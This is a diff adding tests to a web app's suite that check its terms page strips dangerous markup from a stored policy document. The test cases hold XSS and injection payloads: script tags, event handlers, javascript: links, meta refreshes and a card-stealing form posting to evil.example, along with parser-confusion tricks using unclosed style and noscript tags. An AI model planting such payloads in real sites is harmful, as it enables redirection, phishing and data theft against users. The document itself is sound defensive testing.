@@ -17,6 +17,38 @@ describe('pages opened in the browser', () => {
     expect(res.body).toContain('<h1>Terms &amp; Conditions</h1>');
   });
 
+  describe('a hostile stored terms document', () => {
+    const store = (content: string) => t.app.db.updateTable('policies').set({ content }).where('type', '=', 'terms-of-service').execute();
+    const main = (body: string) => /<main>([\s\S]*)<\/main>/.exec(body)![1];
+    // [case, stored document, text that must be on the page]
+    const cases: [string, string, string][] = [
+      ['a meta refresh to another site', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>Terms</p>', 'Terms'],
+      ['a form posting elsewhere', '<form action="https://evil.example/steal"><input name="card"><button>Confirm</button></form>', 'Confirm'],
+      ['a script and a handler', '<p onclick="alert(1)">Read</p><script>location="https://evil.example"</script>', 'Read'],
+      ['a base address and a script link', '<base href="https://evil.example/"><a href="javascript:alert(1)">Open</a>', 'Open'],
+      ['a frame and an svg', '<iframe src="https://evil.example"></iframe><svg onload="alert(1)"><text>Shape</text></svg>', 'Shape'],
+      ['a picture that runs code', '<img src=x onerror="alert(1)"><p>Pic</p>', 'Pic'],
+      ['markup hidden in a style left open', '<p>Before</p><style><img src=x onerror=alert(1)><p>After</p>', 'After'],
+      ['a noscript closed only in an attribute', '<p>Before</p><noscript><p title="</noscript><meta http-equiv=refresh content=0;url=https://evil.example>"></p><p>After</p>', 'After'],
+    ];
+    it.each(cases)('%s: nothing that navigates, submits or runs survives, the text stays', async (_name, doc, text) => {
+      await store(doc);
+      const res = await t.app.inject({ url: '/terms-and-conditions' });
+      expect(res.statusCode).toBe(200);
+      const shown = main(res.body);
+      expect(shown).not.toMatch(/<(meta|form|input|button|script|base|iframe|svg|img|style|noscript)\b|javascript:|\son\w+=|http-equiv/i);
+      expect(shown).toContain(text);
+      expect(res.headers['content-security-policy']).toMatch(/form-action 'none'/);
+      expect(res.headers['content-security-policy']).toMatch(/base-uri 'none'/);
+    });
+
+    it('keeps the ordinary elements and http(s) links', async () => {
+      await store('<h2>1. Use</h2><p>See <a href="https://strevio.example/privacy" target="_blank">the policy</a> and <strong>this</strong>.</p><ul><li>One</li></ul>');
+      const shown = main((await t.app.inject({ url: '/terms-and-conditions' })).body);
+      expect(shown).toBe('<h2>1. Use</h2><p>See <a href="https://strevio.example/privacy" rel="noopener noreferrer nofollow">the policy</a> and <strong>this</strong>.</p><ul><li>One</li></ul>');
+    });
+  });
+
   const media: [string, string, number, RegExp][] = [
     ['a picture', '?url=http%3A%2F%2Fh.test%2Fuploads%2Fa.png&type=image', 200, /<img class="media" src="http:\/\/h\.test\/uploads\/a\.png"/],
     ['a video', '?url=http%3A%2F%2Fh.test%2Fuploads%2Fa.mp4&type=video', 200, /<video class="media" src="http:\/\/h\.test\/uploads\/a\.mp4" controls/],
